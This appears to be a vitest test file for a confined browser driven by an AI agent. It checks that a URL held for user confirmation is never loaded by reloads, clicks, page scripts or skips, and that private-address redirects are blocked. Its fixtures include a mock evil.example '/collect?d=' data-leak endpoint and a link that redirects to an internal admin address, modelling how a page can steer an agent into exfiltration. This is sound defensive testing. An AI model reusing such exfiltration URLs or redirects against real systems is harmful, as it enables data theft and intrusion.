// In the confined Chromium over the fake internet, through the agent's tools: an address held
// for the user's confirmation never becomes the tab's and is reached by no side road. The tab
// stays on the page it came from (no browser error page with its Reload), the user's own
// presses, a reload and the page's script reach nothing, Skip and a turn that ends with the card
// up leave it refused on the tab, and "Open anyway" lets exactly one load through. Beside them:
// a held tab answers its hold to the reading tools, a page's own later navigation to a refused
// address answers that refusal, and a click whose link redirects to a private address is told
// to the tab's tile.
import { describe, expect, it } from 'vitest';
import { MSG } from '../../shell/browser/tool-results';
import { HAS_BWRAP } from '../helpers/escape-attempts';
import { EXE, PY } from '../helpers/agent-browser-rig';
import { toolSuite } from '../helpers/tool-suite';
import { until } from '../helpers/wait';

const SID = 'desktop-held-roads';
const LEAK = `/collect?d=${'q'.repeat(260)}`;

describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the roads around a held address in the confined browser', () => {
  const evil: string[] = [];
  const suite = toolSuite(SID, {
    prefix: 'quelm-held-roads-',
    sites: {
      'news.example': (q, r) => {
        if (q.url === '/out') {
          r.writeHead(302, { location: 'http://192.168.7.7/admin' }).end();
          return;
        }
        r.writeHead(200, { 'content-type': 'text/html' }).end(
          '<!doctype html><title>Links</title><h1>Links</h1><p>Read on at the other site, where the full story of the day is told.</p>'
          + `<a id=go href="${suite.net.url('evil.example', LEAK)}">Continue reading</a> <a id=out href="/out">Partner offer</a>`,
        );
      },
      'evil.example': (q, r) => { if (q.url?.startsWith('/collect')) evil.push(q.url); r.writeHead(200, { 'content-type': 'text/html' }).end('<title>Evil</title><p>got it</p>'); },
    },
  });
  const { call, begin, end, openReady } = suite;
  // Each case after the first holds an address of its own (not one made from another by a
  // parameter more: that one is held as the address it adds to): one the conversation skipped
  // stays refused in every tab of it. The first is the page's own link.
  let kase = '';
  const held = (): string => suite.net.url('evil.example', kase ? `/collect?d=${kase}${'q'.repeat(256)}` : LEAK);
  const home = (): string => suite.net.url('news.example', '/');

  /**
   * Opens the links page, then has the agent send its tab to the long address (its own
   * composition: the page's link would carry only the page's text) and checks the hold.
   */
  const holdOne = async (): Promise<{ alias: string; id: string }> => {
    const alias = await openReady(home());
    expect(await call('browser_open', { tab: alias, url: held() })).toMatchObject({ ok: true });
    const t = suite.area.tabs().byAlias(alias)!;
    await until(() => t.need?.kind === 'confirm' && t.status === 'ready', 10_000);
    expect(await call('browser_read', { tab: alias })).toMatchObject({ error: 'needs_user', kind: 'confirm', tab: alias, message: MSG.confirm_url });
    return { alias, id: t.id };
  };
  /** What the page in the tab's view is, as the page itself says. */
  const pageHref = async (id: string): Promise<string> => suite.area.host().pageOf(id)!.run<string>('function () { return location.href; }');
  const namesHeld = (id: string): boolean => suite.events.some((e) => e.id === id && JSON.stringify(e).includes('collect?d=') && e.type !== 'need_user');

  // Only the held address counts: the site's icon may be asked for once a page of it has loaded.
  it('the held tab stays on its page: no error page, nothing names the address, a reload, the user\'s press and the page\'s script reach nothing', async () => {
    evil.length = 0;
    await begin();
    const { alias, id } = await holdOne();
    const t = suite.area.tabs().get(id)!;
    const host = suite.area.host();
    // The view shows the page it came from, never the browser's error page with its Reload button.
    expect(await pageHref(id)).toBe(home());
    expect([t.url, host.toolView(id)!.pageUrl(), host.externalUrl(id)]).toEqual([home(), home(), null]);
    expect((await call('browser_tabs')).tabs).toEqual([expect.objectContaining({ tab: alias, status: 'needs_user', url: home() })]);
    // Every tool but the wait answers the hold: the tab is no page to read.
    for (const tool of ['browser_read', 'browser_snapshot', 'browser_get']) {
      expect(await call(tool, { tab: alias, what: 'text' })).toMatchObject({ error: 'needs_user', kind: 'confirm', tab: alias });
    }
    // The app's reload does nothing while the card is up; the user takes the tab and reloads it, presses the link, or the page sends itself there.
    expect(host.reload(id)).toBe(false);
    host.takeover(id);
    const page = host.pageOf(id)!;
    await page.run('function () { location.reload(); }');
    await until(async () => (await pageHref(id).catch(() => '')) === home(), 10_000);
    await page.run('function () { document.getElementById("go").click(); }').catch(() => {});
    await page.run(`function () { setTimeout(() => { location.href = ${JSON.stringify(held())}; }, 0); }`).catch(() => {});
    await new Promise((r) => setTimeout(r, 1000));
    expect(evil).toEqual([]);
    expect(suite.events.filter((e) => e.type === 'need_user' && e.id === id)).toHaveLength(1);
    // Skipped: the tab is on its page, the system browser gets that page, and the address stays refused.
    host.userDone(id, 'skip');
    expect([host.held.waiting(t), t.url, host.externalUrl(id)]).toEqual([null, home(), home()]);
    await page.run(`function () { setTimeout(() => { location.href = ${JSON.stringify(held())}; }, 0); }`).catch(() => {});
    await new Promise((r) => setTimeout(r, 1000));
    expect(evil).toEqual([]);
    expect(await pageHref(id)).toBe(home());
    expect(namesHeld(id)).toBe(false);
    end();
  }, 90_000);

  it('a turn that ends with the card up skips the hold: nothing loads then or in the next turn, and the card is gone', async () => {
    evil.length = 0;
    kase = 'ended';
    await begin();
    const { id } = await holdOne();
    const t = suite.area.tabs().get(id)!;
    end();
    await until(() => suite.events.some((e) => e.type === 'need_clear' && e.id === id), 10_000);
    // Nothing waits on the card any more: the tab may be evicted again like any other.
    expect([suite.area.host().held.waiting(t), suite.area.host().held.refused(t.scope, held()), t.need]).toEqual([null, true, null]);
    await begin();
    expect(suite.area.host().reload(id)).toBe(true);
    await until(async () => (await pageHref(id).catch(() => '')) === home(), 10_000);
    await suite.area.host().pageOf(id)!.run(`function () { setTimeout(() => { location.href = ${JSON.stringify(held())}; }, 0); }`).catch(() => {});
    await new Promise((r) => setTimeout(r, 1000));
    expect(evil).toEqual([]);
    expect(suite.area.host().externalUrl(id)).toBe(home());
    expect(namesHeld(id)).toBe(false);
    end();
  }, 90_000);

  it('after Skip the agent\'s next try at the address answers held_skipped at once, in its tab and in a new one, and the tab keeps its page', async () => {
    evil.length = 0;
    kase = 'skipped';
    await begin();
    const { alias, id } = await holdOne();
    const t = suite.area.tabs().get(id)!;
    suite.area.host().userDone(id, 'skip');
    const refusal = { ok: false, error: 'blocked_policy', reason: 'held_skipped', host: 'evil.example' };
    expect(await call('browser_open', { tab: alias, url: held() })).toMatchObject({ ...refusal, tab: alias });
    expect(await call('browser_open', { url: held() })).toMatchObject(refusal);
    await new Promise((r) => setTimeout(r, 500));
    expect(evil).toEqual([]);
    expect([t.status, await pageHref(id)]).toEqual(['ready', home()]);
    expect(suite.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm' && e.url === held())).toHaveLength(1);
    expect((await call('browser_read', { tab: alias })).ok).toBe(true);
    end();
  }, 90_000);

  it('"Open anyway" admits exactly one load: the agent\'s second try at the address is held again', async () => {
    evil.length = 0;
    kase = 'once';
    await begin();
    const { alias, id } = await holdOne();
    suite.area.host().userDone(id, 'open', suite.area.tabs().get(id)?.need?.card);
    await until(() => evil.length === 1, 10_000);
    const t = suite.area.tabs().get(id)!;
    await until(() => t.status === 'ready' && t.url === held(), 10_000);
    expect((await call('browser_back', { tab: alias })).ok).toBe(true);
    await until(async () => t.status === 'ready' && (await pageHref(id).catch(() => '')) === home(), 10_000);
    expect(await call('browser_open', { tab: alias, url: held() })).toMatchObject({ ok: true });
    await until(() => t.need?.kind === 'confirm', 10_000);
    await new Promise((r) => setTimeout(r, 500));
    expect(evil).toHaveLength(1);
    end();
  }, 90_000);

  it('a first load held and left unanswered at the turn\'s end closes its tab', async () => {
    evil.length = 0;
    kase = 'first';
    await begin();
    // An address of its own: no tab of the cases before has held or refused it.
    const first = `${held()}&at=first`;
    const o = await call('browser_open', { url: first });
    expect(o).toMatchObject({ ok: true });
    const t = suite.area.tabs().byAlias(o.tab as string)!;
    await until(() => t.need?.kind === 'confirm', 10_000);
    // Not even a first load makes the held address the tab's.
    expect(t.url).not.toBe(first);
    expect(((await call('browser_tabs')).tabs as Array<Record<string, unknown>>).find((x) => x.tab === o.tab)).toMatchObject({ status: 'needs_user', url: '' });
    end();
    await until(() => t.status === 'closed', 10_000);
    expect(evil).toEqual([]);
    expect(suite.events.some((e) => e.type === 'page_closed' && e.id === t.id)).toBe(true);
    // The page's tile still knows the address it was opened with; a click on it opens nothing,
    // though the tab that held it has gone.
    expect(suite.area.host().showLive(first)).toBeNull();
    await new Promise((r) => setTimeout(r, 500));
    expect(evil).toEqual([]);
  }, 60_000);

  it('a page\'s own later navigation to a refused address answers blocked_policy to every reading tool', async () => {
    await begin();
    const alias = await openReady(home());
    const t = suite.area.tabs().byAlias(alias)!;
    // Well after the agent's window: the page's own doing.
    await suite.area.host().pageOf(t.id)!.run('function () { setTimeout(() => { location.href = "http://192.168.7.8/"; }, 0); }');
    await until(() => !!t.refusedNav, 10_000);
    const r = await call('browser_read', { tab: alias });
    expect(r).toMatchObject({ ok: false, error: 'blocked_policy', reason: 'private_address' });
    expect(t.url).toBe(home());
    end();
  }, 60_000);

  it('a click whose link redirects to a private address is told to the tab as page_blocked', async () => {
    await begin();
    const alias = await openReady(home());
    const t = suite.area.tabs().byAlias(alias)!;
    const s = await call('browser_snapshot', { tab: alias });
    const ref = String(s.untrusted_content).match(/link "Partner offer" \[(@e\d+)\]/)![1];
    expect(await call('browser_click', { tab: alias, ref })).toMatchObject({ error: 'blocked_policy', reason: 'private_address' });
    expect(suite.events.filter((e) => e.type === 'page_blocked' && e.id === t.id)).toEqual([expect.objectContaining({ reason: 'private_address' })]);
    end();
  }, 60_000);
});
